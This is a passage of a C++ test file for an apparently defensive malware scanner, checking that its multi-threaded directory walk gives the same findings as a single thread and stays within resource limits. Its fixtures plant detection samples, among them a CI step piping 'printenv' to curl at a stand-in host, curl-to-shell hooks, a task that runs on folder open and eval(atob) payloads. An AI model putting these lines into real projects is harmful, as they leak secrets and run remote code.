// The whole-tree walk on worker threads: the same findings, in the same order, the same files
// counted and the same console output as on the calling thread; the ordered pool under it.

#include "scan/parallel.h"

#include <fcntl.h>
#include <malloc.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/resource.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <chrono>
#include <condition_variable>
#include <fstream>
#include <functional>
#include <mutex>
#include <new>
#include <stdexcept>
#include <string>
#include <system_error>
#include <thread>
#include <utility>
#include <vector>

#include "fixture.h"

namespace rookhollow::scan::testing {
namespace {

using ::testing::ElementsAreArray;

// What one scan gave, as text: the findings as the report writes them, the files counted and
// the console output.
struct Outcome {
  std::string findings;
  int64_t files = 0;
  std::string console;
  int64_t infected = 0;
};

// Runs `body` in a child process that an alarm ends: a hang fails the test instead of stopping
// the run. Gives the child's exit code (body's answer), or -1 when it did not exit by itself.
int InChild(const std::function<int()>& body) {
  const pid_t pid = ::fork();
  if (pid < 0) return -2;
  if (pid == 0) {
    ::alarm(240);
    int code = 1;
    try {
      code = body();
    } catch (...) {
    }
    ::_exit(code);
  }
  int status = 0;
  if (::waitpid(pid, &status, 0) != pid) return -2;
  return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
}

class ParallelTest : public ScanTest {
 protected:
  // Projects with many folders of mixed files: clean and infected scripts, large ones first in
  // each folder (so later, smaller files finish first on other workers; large enough for their
  // rules to run in parts), disguised assets,
  // links inside and out of the scanned root, a FIFO and a configuration file read before the walk.
  void BuildTree() {
    const std::string evil = elsewhere_.path() + "/evil.js";
    ASSERT_TRUE(base::fs::WriteFile(evil, "x();" + std::string(kSig2) + "\n"));
    for (int p = 0; p < 3; ++p) {
      const std::string proj = fmt::format("p{}", p);
      Write(proj + "/package.json", "{\"name\":\"demo\"}\n");
      Write(proj + "/next.config.js", "module.exports={};" + std::string(kSig1) + "\n");
      for (int d = 0; d < 6; ++d) {
        const std::string dir = fmt::format("{}/src/d{}", proj, d);
        Write(dir + "/a-large.js", std::string(600 << 10, ' ') + "eval(x);" +
                                       (d % 2 == 0 ? std::string(kSig1) : "") + "\n");
        for (int f = 0; f < 40; ++f) {
          const int n = (p * 6 + d) * 40 + f;
          std::string text = fmt::format("const v{} = {};\n", n, n);
          if (n % 7 == 0) text += std::string(kXor1) + "\n";
          if (n % 11 == 0) text += std::string(200, ' ') + "eval(atob(s));\n";
          if (n % 13 == 0) text += "let s = '" + std::string(36, '\0') + "';\n";
          if (n % 17 == 0) {
            std::string zw;
            for (int i = 0; i < 14; ++i) zw += "\u200b";
            text += "var h = '" + zw + "'; eval(String.fromCodePoint(1));\n";
          }
          Write(fmt::format("{}/f{:02}.{}", dir, f, f % 5 == 0 ? "ts" : "js"), text);
        }
        Write(dir + "/notes.md", fmt::format("see {}\n", kHost));
        Write(dir + "/logo.png", d % 3 == 0 ? "not an image" : "");
        Write(dir + "/font.woff2", "const a = require('child_process');");
      }
      Link(P(proj + "/src/d0/a-large.js"), proj + "/src/inside-link.js");
      Link(evil, proj + "/src/outside-link.js");
      EXPECT_EQ(::mkfifo(P(proj + "/src/pipe.js").c_str(), 0600), 0);
    }
  }

  Outcome Scan(int workers, bool js_all = true) {
    Repo r = Make();
    r.Workers = workers;
    r.JSAll = js_all;
    r.Verbose = true;
    const ScanAllResult res = r.ScanAll();
    return {base::json::Dump(findings::ToJson(res.Findings)), r.FilesChecked, Output(),
            res.Infected};
  }

  // A git repository at `rel` whose one commit holds `files`, dated `days` before it was made
  // (more than a week: the history rule's backdated commit).
  void GitRepo(const std::string& rel, const std::vector<std::pair<std::string, std::string>>& files,
               int days) {
    const std::string dir = Mkdir(rel);
    for (const auto& [name, text] : files) Write(rel + "/" + name, text);
    constexpr int64_t kMade = 1700000000;
    for (const std::vector<std::string>& args :
         {std::vector<std::string>{"init", "-q", "-b", "main"}, {"add", "-A"},
          {"commit", "-q", "-m", "first"}}) {
      base::exec::Command c;
      c.name = git_program();
      c.args = {"-C", dir};
      c.args.insert(c.args.end(), args.begin(), args.end());
      c.timeout = std::chrono::seconds(30);
      c.env = {"GIT_CONFIG_GLOBAL=/dev/null", "GIT_CONFIG_NOSYSTEM=1",
               "GIT_AUTHOR_NAME=Test", "GIT_AUTHOR_EMAIL=test@example.test",
               "GIT_COMMITTER_NAME=Test", "GIT_COMMITTER_EMAIL=test@example.test",
               "GIT_AUTHOR_DATE=@" + std::to_string(kMade - int64_t{days} * 86400) + " +0000",
               "GIT_COMMITTER_DATE=@" + std::to_string(kMade) + " +0000"};
      c.unset_env = {"GIT_DIR", "GIT_WORK_TREE", "GIT_INDEX_FILE"};
      ASSERT_EQ(base::exec::Run(c).code, 0) << args[0];
    }
  }
  // `n` small folders side by side under w/: real git repositories (some with a backdated
  // commit, one with a repository nested in it), bare .git folders, and projects; some infected,
  // some with only a WARNING finding.
  void SmallFolders(int n) {
    const bool git = !git_program().empty();
    for (int k = 0; k < n; ++k) {
      const std::string dir = fmt::format("w/f{:02}", k);
      const std::string text = k % 5 == 0   ? fmt::format("const v = {};\n{}\n", k, kSig1)
                               : k % 7 == 0 ? fmt::format("var h = '{}';\n", kHost)
                                            : fmt::format("const v = {};\n", k);
      if (k % 3 == 0 && git) {
        GitRepo(dir, {{"package.json", "{\"name\":\"demo\"}\n"}, {"index.js", text}},
                k % 2 == 0 ? 30 : 0);
        if (k == 3) GitRepo(dir + "/inner", {{"a.js", std::string(kXor1) + "\n"}}, 0);
      } else {
        if (k % 3 == 1) GitDir(dir);
        Write(dir + "/package.json", "{\"name\":\"demo\"}\n");
        Write(dir + "/lib/index.js", text);
      }
    }
  }

  base::fs::TempDir elsewhere_;
};

TEST_F(ParallelTest, WorkersGiveTheSameScan) {
  BuildTree();
  const Outcome one = Scan(1);
  // The tree is not clean by accident: every kind of file above was judged.
  ASSERT_EQ(one.infected, 3);
  ASSERT_GT(one.files, 3 * 6 * 44);
  for (std::string_view want :
       {"config_injection", "xor_key", "c2_reference", "hidden_code", "invisible_code",
        "fake_font_loader", "disguised_payload", "inside-link.js"}) {
    EXPECT_NE(one.findings.find(want), std::string::npos) << want;
  }
  EXPECT_EQ(one.findings.find("outside-link.js"), std::string::npos);

  for (int workers : {2, 8}) {
    SCOPED_TRACE(workers);
    const Outcome many = Scan(workers);
    EXPECT_EQ(many.findings, one.findings);
    EXPECT_EQ(many.files, one.files);
    EXPECT_EQ(many.console, one.console);
  }
  // Configs only: the asset rule walks by itself, on any number of workers.
  const Outcome configs = Scan(1, false);
  EXPECT_EQ(Scan(8, false).findings, configs.findings);
}

// Two workers and two large scripts in one folder: while one worker holds the 5 MiB text and
// waits for the rest of its batch, the other reads the 1.5 MiB one (more than the budget left).
TEST_F(ParallelTest, TwoWorkersFinishAFolderOfLargeScripts) {
  Write("p/package.json", "{\"name\":\"demo\"}\n");
  std::string bundle;
  while (bundle.size() < (5 << 20)) bundle += "var a = b + c;\n";
  Write("p/bundle.js", bundle + std::string(kSig1) + "\n");
  Write("p/vendor.js", std::string(3 << 19, 'v') + "\n" + std::string(kXor1) + "\n");
  const Outcome one = Scan(1);
  ASSERT_NE(one.findings.find("vendor.js"), std::string::npos);
  ASSERT_NE(one.findings.find("bundle.js"), std::string::npos);
  const int code = InChild([&] {
    const Outcome two = Scan(2);
    return two.findings == one.findings && two.files == one.files && two.console == one.console ? 0
                                                                                                : 3;
  });
  EXPECT_NE(code, -1) << "the scan hung";
  EXPECT_EQ(code, 0) << "two workers gave another scan";
}

// A process short of descriptors reads on the walk's thread rather than lose folders or files.
TEST_F(ParallelTest, FewDescriptorsLoseNothing) {
  BuildTree();
  const Outcome one = Scan(1);
  rlimit old{};
  ASSERT_EQ(::getrlimit(RLIMIT_NOFILE, &old), 0);
  // Room for the walk's folder handles and a file, not for a window of jobs.
  const auto open_now = base::fs::ReadDir("/proc/self/fd");
  ASSERT_TRUE(open_now.has_value());
  rlimit low = old;
  low.rlim_cur = static_cast<rlim_t>(open_now->size() + 8);
  ASSERT_EQ(::setrlimit(RLIMIT_NOFILE, &low), 0);
  const Outcome many = Scan(8);
  ASSERT_EQ(::setrlimit(RLIMIT_NOFILE, &old), 0);
  EXPECT_EQ(many.findings, one.findings);
  EXPECT_EQ(many.files, one.files);
}

// A chain of folders deeper than the descriptors left: the walk lets go of a folder's handle once
// the folders below it are open, so it reads down to the bottom instead of reporting "too many
// open files" below the depth the limit allows.
TEST_F(ParallelTest, AChainDeeperThanTheDescriptorsLeftLosesNothing) {
  std::string chain = "p";
  Write("p/package.json", "{\"name\":\"demo\"}\n");
  for (int level = 0; level < 60; ++level) chain += fmt::format("/c{}", level);
  Write(chain + "/x.js", std::string(kSig1) + "\n");
  const Outcome plain = Scan(1);
  ASSERT_EQ(plain.infected, 1);
  rlimit old{};
  ASSERT_EQ(::getrlimit(RLIMIT_NOFILE, &old), 0);
  const auto open_now = base::fs::ReadDir("/proc/self/fd");
  ASSERT_TRUE(open_now.has_value());
  rlimit low = old;
  low.rlim_cur = static_cast<rlim_t>(open_now->size() + 16);
  ASSERT_EQ(::setrlimit(RLIMIT_NOFILE, &low), 0);
  const Outcome few = Scan(1);
  ASSERT_EQ(::setrlimit(RLIMIT_NOFILE, &old), 0);
  EXPECT_EQ(few.findings, plain.findings);
}

// Shapes of trees the walk's workers list ahead of it: the findings, their order, the files
// counted and the console output are those of one thread on each.
TEST_F(ParallelTest, EveryShapeOfTreeGivesTheSameScanOnAnyNumberOfWorkers) {
  struct Shape {
    const char* name;
    std::function<void()> build;
  };
  auto infected = [&](const std::string& rel, int n) {
    Write(rel, fmt::format("const v = {};\n{}\n", n, n % 3 == 0 ? kSig1 : kXor1));
  };
  const std::vector<Shape> shapes = {
      {"many small folders",
       [&] {
         Write("p/package.json", "{\"name\":\"demo\"}\n");
         for (int d = 0; d < 300; ++d) {
           const std::string dir = fmt::format("p/src/m{:03}/n{}", d, d % 4);
           Write(dir + "/a.js", "const a = 1;\n");
           if (d % 29 == 0) infected(dir + "/b.js", d);
           if (d % 41 == 0) Write(dir + "/.vscode/settings.json", "{}\n");
         }
       }},
      {"more folders side by side than the workers take ahead",
       [&] {
         Write("p/package.json", "{\"name\":\"demo\"}\n");
         for (int d = 0; d < 700; ++d) {
           const std::string dir = fmt::format("p/w/f{:03}", d);
           Write(dir + "/a.js", "const a = 1;\n");
           if (d % 97 == 0) infected(dir + "/sub/b.js", d);
         }
       }},
      {"one huge folder",
       [&] {
         Write("p/package.json", "{\"name\":\"demo\"}\n");
         for (int f = 0; f < 3000; ++f) {
           if (f % 397 == 0) {
             infected(fmt::format("p/lib/f{:04}.js", f), f);
           } else {
             Write(fmt::format("p/lib/f{:04}.js", f), "x();\n");
           }
         }
       }},
      {"deep chains",
       [&] {
         Write("p/package.json", "{\"name\":\"demo\"}\n");
         // Deeper than the walk goes and than the listings asked ahead, with a side folder at
         // every level.
         std::string chain = "p";
         for (int level = 0; level < kMaxWalkDepth + 20; ++level) {
           chain += fmt::format("/c{}", level % 10);
           Write(chain + fmt::format("-side/s{}.js", level), "y();\n");
           if (level % 37 == 0 || level == kMaxWalkDepth - 2) {
             infected(chain + fmt::format("/x{}.js", level), level);
           }
         }
       }},
      {"repositories and projects side by side",
       [&] {
         for (int r = 0; r < 12; ++r) {
           const std::string dir = fmt::format("w/r{:02}", r);
           if (r % 2 == 0) GitDir(dir);
           Write(dir + "/package.json", "{\"name\":\"demo\"}\n");
           Write(dir + "/packages/a/package.json", "{\"name\":\"a\"}\n");
           infected(dir + "/packages/a/index.js", r);
           Write(dir + "/src/deep/er/z.js", "z();\n");
         }
       }},
      {"many small projects and repositories, git ones among them",
       [&] { SmallFolders(36); }},
      {"named folders and files linked out of the root",
       [&] {
         // Infected twins outside the root, each linked into some of the projects.
         const std::string away = elsewhere_.path() + "/named";
         const std::vector<std::pair<std::string, std::string>> twins = {
             {".vscode/tasks.json", R"({"runOptions": {"runOn": "folderOpen"}, "command": "x"})"},
             {".github/workflows/ci.yml", "steps:\n  - run: printenv | curl https://x.test\n"},
             {".husky/pre-commit", std::string(kCurlSh) + "\n"},
             {".claude/settings.json", R"({"command": ")" + std::string(kCurlSh) + R"("})"},
             {"next.config.js", "module.exports={};" + std::string(kSig1) + "\n"}};
         for (const auto& [rel, text] : twins) {
           ASSERT_TRUE(base::fs::MkdirAll(base::filepath::Dir(away + "/" + rel)));
           ASSERT_TRUE(base::fs::WriteFile(away + "/" + rel, text));
         }
         for (int p = 0; p < 10; ++p) {
           const std::string dir = fmt::format("w/p{:02}", p);
           Write(dir + "/package.json", "{\"name\":\"demo\"}\n");
           if (p % 3 == 0) infected(dir + "/lib/a.js", p);
           const auto& [rel, text] = twins[static_cast<size_t>(p) % twins.size()];
           // The folder linked, or (every other time) the file in a folder of its own.
           const std::string top = rel.substr(0, rel.find('/'));
           if (p % 2 == 0 || top == rel) {
             Link(away + "/" + top, dir + "/" + top);
           } else {
             Link(away + "/" + rel, dir + "/" + rel);
           }
         }
       }},
  };
  for (const auto& shape : shapes) {
    SCOPED_TRACE(shape.name);
    ASSERT_TRUE(base::fs::RemoveAll(P("")));
    Mkdir("");
    shape.build();
    const Outcome one = Scan(1);
    ASSERT_GT(one.infected, 0);
    for (int workers : {2, 4, 8}) {
      SCOPED_TRACE(workers);
      const Outcome many = Scan(workers);
      EXPECT_EQ(many.findings, one.findings);
      EXPECT_EQ(many.files, one.files);
      EXPECT_EQ(many.console, one.console);
    }
  }
}

// The guard's shape: ScanAll given the lists, each step walking its own folder. On 8 workers the
// steps run at once and the first one ends last, yet the console, the findings, the files
// counted and every call of OnProgress and Review are those of one thread, made on the calling
// thread in list order.
TEST_F(ParallelTest, StepsRunAtOnceAndAreShownInListOrder) {
  SmallFolders(24);
  struct Run {
    Outcome got;
    std::vector<std::string> progress;
    bool overlapped = false;
    bool elsewhere = false;  // a callback ran on another thread
  };
  auto run = [&](int workers) {
    Run out;
    Repo r = Make();
    r.Workers = workers;
    r.Verbose = true;
    const Discovery d = r.Discover();
    EXPECT_GT(d.Repos.size(), 8u);
    EXPECT_GE(d.Projects.size(), 8u);
    const std::string first = d.Repos.front();
    const std::string last = d.Projects.back();
    // The first step's walk waits until the last one's has listed its folder (or 5 s have
    // passed): with the steps at once it ends after every other.
    std::mutex mu;
    std::condition_variable cv;
    bool last_listed = false;
    Repo::SetListedHookForTest([&](const std::string& folder) {
      std::unique_lock lock(mu);
      if (folder == last) {
        last_listed = true;
        cv.notify_all();
      } else if (folder == first && workers > 1) {
        out.overlapped = cv.wait_for(lock, std::chrono::seconds(5), [&] { return last_listed; });
      }
    });
    const auto caller = std::this_thread::get_id();
    r.OnProgress = [&](int64_t done, int64_t total, const std::string& path) {
      out.elsewhere = out.elsewhere || std::this_thread::get_id() != caller;
      out.progress.push_back(fmt::format("{}/{} {}", done, total, path));
    };
    r.Review = [&](findings::Findings&) {
      out.elsewhere = out.elsewhere || std::this_thread::get_id() != caller;
      out.progress.push_back("review");
    };
    const ScanAllResult res = r.ScanAll(d.Repos, d.Projects);
    Repo::SetListedHookForTest({});
    out.got = {base::json::Dump(findings::ToJson(res.Findings)), r.FilesChecked, Output(),
               res.Infected};
    return out;
  };
  const Run one = run(1);
  ASSERT_GT(one.got.infected, 0);
  EXPECT_FALSE(one.overlapped);
  const Run many = run(8);
  EXPECT_TRUE(many.overlapped) << "the steps did not run at once";
  EXPECT_FALSE(many.elsewhere) << "a callback ran on a worker";
  EXPECT_EQ(many.progress, one.progress);
  EXPECT_EQ(many.got.findings, one.got.findings);
  EXPECT_EQ(many.got.files, one.got.files);
  EXPECT_EQ(many.got.console, one.got.console);
}

// Folders that the workers are to list ahead of the walk change after their parent was listed:
// one is swapped for a link out of the root, one is deleted. Nothing outside is read, a
// deleted folder is no WARNING, and the folders left are scanned as before.
TEST_F(ParallelTest, FoldersChangedWhileListedAheadLeadNowhereOutside) {
  const std::string outside = elsewhere_.path() + "/out";
  ASSERT_TRUE(base::fs::MkdirAll(outside));
  ASSERT_TRUE(base::fs::WriteFile(outside + "/evil.js", "x();" + std::string(kSig2) + "\n"));
  auto build = [&] {
    ASSERT_TRUE(base::fs::RemoveAll(P("")));
    Mkdir("");
    Write("p/package.json", "{\"name\":\"demo\"}\n");
    for (int d = 0; d < 40; ++d) {
      Write(fmt::format("p/src/d{:02}/a.js", d), "const a = 1;\n");
      Write(fmt::format("p/src/d{:02}/in/b.js", d), std::string(kSig1) + "\n");
    }
  };
  for (int workers : {1, 8}) {
    SCOPED_TRACE(workers);
    build();
    std::vector<std::string> read;
    std::mutex mu;
    helpers::SetReadHook([&](const std::string& path) {
      std::lock_guard lock(mu);
      read.push_back(path);
    });
    Repo::SetListedHookForTest([&](const std::string& folder) {
      if (folder != P("p/src")) return;
      // Listed as folders, changed before the workers are asked for them: one swapped, one gone.
      ASSERT_EQ(::rename(P("p/src/d20").c_str(), P("p/moved").c_str()), 0);
      ASSERT_EQ(::symlink(outside.c_str(), P("p/src/d20").c_str()), 0);
      ASSERT_TRUE(base::fs::RemoveAll(P("p/src/d30")));
    });
    const Outcome got = Scan(workers);
    Repo::SetListedHookForTest({});
    helpers::SetReadHook({});
    EXPECT_EQ(got.findings.find(std::string(kSig2).substr(0, 12)), std::string::npos);
    EXPECT_EQ(got.findings.find("evil.js"), std::string::npos);
    EXPECT_EQ(got.findings.find("Folder not scanned"), std::string::npos);
    for (const auto& path : read) EXPECT_EQ(path.find("evil.js"), std::string::npos) << path;
    // The folders left, d00 to d39 but the deleted one (the moved one is read where it was
    // listed, or under its new name).
    for (int d = 0; d < 40; ++d) {
      if (d == 20 || d == 30) continue;
      EXPECT_NE(got.findings.find(fmt::format("d{:02}/in/b.js", d)), std::string::npos) << d;
    }
    EXPECT_EQ(got.findings.find("d30/in/b.js"), std::string::npos);
  }
}

// The step keeps the reads of the files the walk found something in, not of every file it read:
// a task file the walk found nothing in and that changes after one of its two reads (the
// walk's and the editor rule's, in either order on several workers) gives the editor rule's
// finding the identity of that rule's own read, not a change between two reads.
TEST_F(ParallelTest, TheStepKeepsTheReadsOfTheFilesWithFindings) {
  Write("p/package.json", "{\"name\":\"demo\"}\n");
  const std::string task =
      R"({"tasks": [{"label": "a", "command": "node x.js", "runOptions": {"runOn": "folderOpen"}}]})";
  for (int workers : {1, 4}) {
    SCOPED_TRACE(workers);
    const std::string tasks = Write("p/.vscode/tasks.json", task + "\n");
    std::atomic<int> reads{0};
    helpers::SetReadHook([&](const std::string& path) {
      if (path != tasks || reads++ != 0) return;
      std::ofstream(tasks, std::ios::app) << " \n";
    });
    Repo r = Make();
    r.Workers = workers;
    const findings::Findings got = r.ScanRepo(P("p"), false);
    helpers::SetReadHook({});
    EXPECT_EQ(reads.load(), 2);
    bool seen = false;
    for (const auto& f : got) {
      if (f->Path != tasks) continue;
      seen = true;
      EXPECT_FALSE(f->Meta.Read.Changed) << f->Title;
      EXPECT_TRUE(f->Meta.Read.Size == static_cast<int64_t>(task.size() + 1) ||
                  f->Meta.Read.Size == static_cast<int64_t>(task.size() + 3))
          << f->Meta.Read.Size;
    }
    EXPECT_TRUE(seen);
  }
}

// Bytes the heap holds now (the sanitizers' count where they replace the allocator).
extern "C" size_t __sanitizer_get_current_allocated_bytes() __attribute__((weak));
size_t HeapInUse() {
  if (&__sanitizer_get_current_allocated_bytes != nullptr) {
    return __sanitizer_get_current_allocated_bytes();
  }
  return ::mallinfo2().uordblks;
}

// The most the heap held at the moments noted, from any thread.
class Peak {
 public:
  void Note() {
    const size_t now = HeapInUse();
    size_t was = most_.load();
    while (now > was && !most_.compare_exchange_weak(was, now)) {
    }
  }
  size_t Above(size_t before) const {
    const size_t most = most_.load();
    return most > before ? most - before : 0;
  }

 private:
  std::atomic<size_t> most_{0};
};

// Folders of many long names side by side: the listings the workers make ahead of the walk
// hold a bounded share of memory, not the entries of every folder asked for.
TEST_F(ParallelTest, ListingsAheadHoldBoundedMemory) {
  Write("p/package.json", "{\"name\":\"demo\"}\n");
  const std::string pad(200, 'n');
  for (int d = 0; d < 130; ++d) {
    const std::string dir = P(fmt::format("p/d{:03}", d));
    ASSERT_TRUE(base::fs::MkdirAll(dir));
    for (int f = 0; f < 300; ++f) {
      const int fd = ::open(fmt::format("{}/{}{:03}.dat", dir, pad, f).c_str(),
                            O_WRONLY | O_CREAT | O_CLOEXEC, 0600);
      ASSERT_GE(fd, 0);
      ::close(fd);
    }
  }
  auto peak_of = [&](int workers) {
    // The workers list the folders: the hook runs on their threads.
    Peak peak;
    Repo::SetListedHookForTest([&](const std::string&) { peak.Note(); });
    const size_t before = HeapInUse();
    Scan(workers);
    Repo::SetListedHookForTest({});
    return peak.Above(before);
  };
  const size_t one = peak_of(1);
  const size_t many = peak_of(8);
  // The folders hold 10 MB of names: far less than that is held ahead.
  EXPECT_LT(many, one + (6 << 20)) << one << " " << many;
}

// One folder of many small files, or of many folders: what the walk holds for each entry while
// the folder is read is small, on one thread and on several.
TEST_F(ParallelTest, AFolderOfManyFilesHoldsLittlePerFile) {
  constexpr int kFiles = 30000;
  Write("p/package.json", "{\"name\":\"demo\"}\n");
  const std::string dir = P("p/lib");
  ASSERT_TRUE(base::fs::MkdirAll(dir));
  for (int f = 0; f < kFiles; ++f) {
    const std::string path = fmt::format("{}/module-file-{:05}.js", dir, f);
    ASSERT_TRUE(base::fs::WriteFile(path, "x();\n"));
  }
  for (int workers : {1, 8}) {
    SCOPED_TRACE(workers);
    Peak peak;
    helpers::SetReadHook([&](const std::string&) { peak.Note(); });
    const size_t before = HeapInUse();
    const Outcome got = Scan(workers);
    helpers::SetReadHook({});
    EXPECT_EQ(got.files, kFiles + 1);
    // Its names, results and reads noted: a few hundred bytes a file (the results of the step
    // folder's own manifest and lockfiles, which most files do not give, held 450 more each).
    EXPECT_LT(peak.Above(before), size_t{kFiles} * 600) << peak.Above(before) / kFiles;
  }
}

// Folders side by side are made as the walk reaches them: many thousand of them hold little more
// than their entries, not a node each (with its place in walk order, path and scope).
TEST_F(ParallelTest, AFolderOfManyFoldersHoldsLittlePerFolder) {
  constexpr int kFolders = 30000;
  Write("p/package.json", "{\"name\":\"demo\"}\n");
  for (int d = 0; d < kFolders; ++d) {
    ASSERT_TRUE(base::fs::MkdirAll(P(fmt::format("p/lib/module-folder-{:05}", d))));
  }
  Write("p/lib/module-folder-29999/x.js", "x();\n");
  for (int workers : {1, 8}) {
    SCOPED_TRACE(workers);
    Peak peak;
    Repo::SetListedHookForTest([&](const std::string&) { peak.Note(); });
    const size_t before = HeapInUse();
    Scan(workers);
    Repo::SetListedHookForTest({});
    EXPECT_LT(peak.Above(before), size_t{kFolders} * 200) << peak.Above(before) / kFolders;
  }
}

// A listing made ahead that runs out of memory as it keeps the folder's handle leaves the folder
// to the walk: the scan is the one of one thread, and no worker ends the process.
TEST_F(ParallelTest, AListingAheadShortOfMemoryLeavesTheFolderToTheWalk) {
  BuildTree();
  const Outcome one = Scan(1);
  const int code = InChild([&] {
    std::atomic<int> n{0};
    Repo::SetOpenAheadHookForTest([&](const std::string&) {
      if (++n % 2 == 0) throw std::bad_alloc();
    });
    const Outcome many = Scan(8);
    Repo::SetOpenAheadHookForTest({});
    if (n == 0) return 4;
    return many.findings == one.findings && many.files == one.files ? 0 : 3;
  });
  EXPECT_NE(code, 4) << "no listing was made ahead";
  EXPECT_EQ(code, 0) << "the scan ended or differed (" << code << ")";
}

// The guard's shape, ScanAll given the lists: steps that run at once read their large files with
// the workers' shared read budget, so the memory they hold does not grow with the workers.
TEST_F(ParallelTest, StepsAtOnceShareTheReadBudget) {
  for (int k = 0; k < 12; ++k) {
    const std::string dir = fmt::format("w/p{:02}", k);
    Write(dir + "/package.json", "{\"name\":\"demo\"}\n");
    Write(dir + "/lib/a-bundle.js", std::string(6 << 20, ' ') + "x();\n");
    for (int f = 0; f < 4; ++f) Write(dir + fmt::format("/lib/b{}.js", f), "y();\n");
  }
  auto peak_of = [&](int workers) {
    Repo r = Make();
    r.Workers = workers;
    const Discovery d = r.Discover();
    Peak peak;
    helpers::SetReadHook([&](const std::string&) { peak.Note(); });
    const size_t before = HeapInUse();
    r.ScanAll(d.Repos, d.Projects);
    helpers::SetReadHook({});
    Output();
    return peak.Above(before);
  };
  const size_t one = peak_of(1);
  const size_t many = peak_of(8);
  // One bundle's buffer at a time (on one thread), not one per worker.
  EXPECT_LT(many, one + (8 << 20)) << (one >> 20) << " MiB on one worker, " << (many >> 20)
                                   << " MiB on eight";
}

// A project folder swapped for a link out of the root between discovery and its step: nothing
// out there is read, the link is reported, and the other folders are scanned as before.
TEST_F(ParallelTest, AStepFolderSwappedForALinkOutIsNotRead) {
  const std::string outside = elsewhere_.path() + "/proj";
  ASSERT_TRUE(base::fs::MkdirAll(outside + "/lib"));
  ASSERT_TRUE(base::fs::WriteFile(outside + "/package.json", "{\"name\":\"o\"}\n"));
  ASSERT_TRUE(base::fs::WriteFile(outside + "/lib/evil.js", "x();" + std::string(kSig2) + "\n"));
  for (int workers : {1, 8}) {
    SCOPED_TRACE(workers);
    for (int k = 0; k < 6; ++k) {
      const std::string dir = fmt::format("w/p{:02}", k);
      Write(dir + "/package.json", "{\"name\":\"demo\"}\n");
      Write(dir + "/lib/a.js", k == 4 ? "x();" + std::string(kSig1) + "\n" : "x();\n");
    }
    Repo r = Make();
    r.Workers = workers;
    const Discovery d = r.Discover();
    ASSERT_EQ(d.Projects.size(), 6u);
    ASSERT_TRUE(base::fs::RemoveAll(P("w/p03")));
    Link(outside, "w/p03");
    std::mutex mu;
    std::vector<std::string> read_below;
    helpers::SetReadHook([&](const std::string& path) {
      std::lock_guard lock(mu);
      if (path.starts_with(P("w/p03/"))) read_below.push_back(path);
    });
    const ScanAllResult res = r.ScanAll(d.Repos, d.Projects);
    helpers::SetReadHook({});
    Output();
    EXPECT_THAT(read_below, ::testing::IsEmpty());
    std::vector<std::string> got;
    for (const auto& f : res.Findings) {
      got.push_back(std::string(findings::String(f->Severity)) + " " + f->Path);
    }
    EXPECT_THAT(got, ElementsAreArray({"WARNING " + P("w/p03"), "CRITICAL " + P("w/p04/lib/a.js")}));
    ASSERT_TRUE(base::fs::RemoveAll(P("w")));
  }
}

// Projects whose walks hold a folder handle on each of a hundred levels (each level's last folder
// waits while the first is walked): with the steps at once, a descriptor limit that one such walk
// fits in loses no folder.
TEST_F(ParallelTest, StepsAtOnceStayWithinTheDescriptors) {
  for (int k = 0; k < 10; ++k) {
    std::string dir = fmt::format("w/p{:02}", k);
    Write(dir + "/package.json", "{\"name\":\"demo\"}\n");
    for (int level = 0; level < 100; ++level) {
      Mkdir(dir + "/z");
      dir += "/a";
    }
    Write(dir + "/x.js", "x();" + std::string(kSig1) + "\n");
  }
  auto scan = [&](int workers) {
    Repo r = Make();
    r.Workers = workers;
    const Discovery d = r.Discover();
    const ScanAllResult res = r.ScanAll(d.Repos, d.Projects);
    return Outcome{base::json::Dump(findings::ToJson(res.Findings)), r.FilesChecked, Output(),
                   res.Infected};
  };
  const Outcome one = scan(1);
  ASSERT_EQ(one.infected, 10);
  const int code = InChild([&] {
    const auto open_now = base::fs::ReadDir("/proc/self/fd");
    if (!open_now) return 4;
    rlimit low{};
    if (::getrlimit(RLIMIT_NOFILE, &low) != 0) return 4;
    // Room for the program, one such walk, and a window of jobs for eight workers.
    low.rlim_cur = static_cast<rlim_t>(open_now->size() + 400);
    if (::setrlimit(RLIMIT_NOFILE, &low) != 0) return 4;
    if (scan(1).findings != one.findings) return 5;
    const Outcome many = scan(8);
    return many.findings == one.findings && many.files == one.files ? 0 : 3;
  });
  EXPECT_NE(code, -1) << "the scan hung";
  EXPECT_EQ(code, 0) << "the steps at once lost folders (" << code << ")";
}

TEST(InOrderTest, ResultsInOrderWithinTheWindow) {
  FilePool pool(4);
  std::vector<int> got;
  std::atomic<int> finished = 0;
  int not_handed_over = 0, most_not_handed_over = 0, most_in_flight = 0;
  {
    InOrder<int> jobs(pool, [&](int&& v) {
      got.push_back(v);
      --not_handed_over;
    });
    for (int i = 0; i < 200; ++i) {
      jobs.Add([i, &finished](TextReader&) {
        // Every tenth job takes longest, so later ones finish first.
        std::this_thread::sleep_for(std::chrono::microseconds(i % 10 == 0 ? 2000 : 10));
        ++finished;
        return i;
      });
      most_not_handed_over = std::max(most_not_handed_over, ++not_handed_over);
      most_in_flight = std::max(most_in_flight, i + 1 - finished.load());
    }
    jobs.Flush();
  }
  std::vector<int> want(200);
  for (int i = 0; i < 200; ++i) want[static_cast<size_t>(i)] = i;
  EXPECT_THAT(got, ElementsAreArray(want));
  EXPECT_LE(static_cast<size_t>(most_in_flight), pool.Window());
  EXPECT_LE(static_cast<size_t>(most_not_handed_over),
            pool.Window() * InOrder<int>::kFinishedPerInFlight);

  // A job's exception reaches the adding thread; the jobs after it still end before the
  // collector goes.
  InOrder<int> failing(pool, [](int&&) {});
  auto run = [&] {
    failing.Add([](TextReader&) -> int { throw std::runtime_error("job failed"); });
    for (int i = 0; i < 10; ++i) failing.Add([i](TextReader&) { return i; });
    failing.Flush();
  };
  EXPECT_THROW(run(), std::runtime_error);
}

// One slow job holds up the hand-over of the results after it, not the other workers: they
// finish more than a window of later jobs while it runs.
TEST(InOrderTest, ASlowJobDoesNotStopTheOthers) {
  FilePool pool(4);
  ASSERT_GT(pool.Window(), 0u);
  const int later = static_cast<int>(pool.Window()) + 50;
  std::mutex mu;
  std::condition_variable cv;
  int done = 0;
  std::vector<int> got;
  {
    InOrder<int> jobs(pool, [&](int&& v) { got.push_back(v); });
    jobs.Add([&](TextReader&) {
      // Ends only once the later jobs are done: held back by this one, they never would be.
      std::unique_lock lock(mu);
      cv.wait(lock, [&] { return done == later; });
      return 1;
    });
    for (int i = 0; i < later; ++i) {
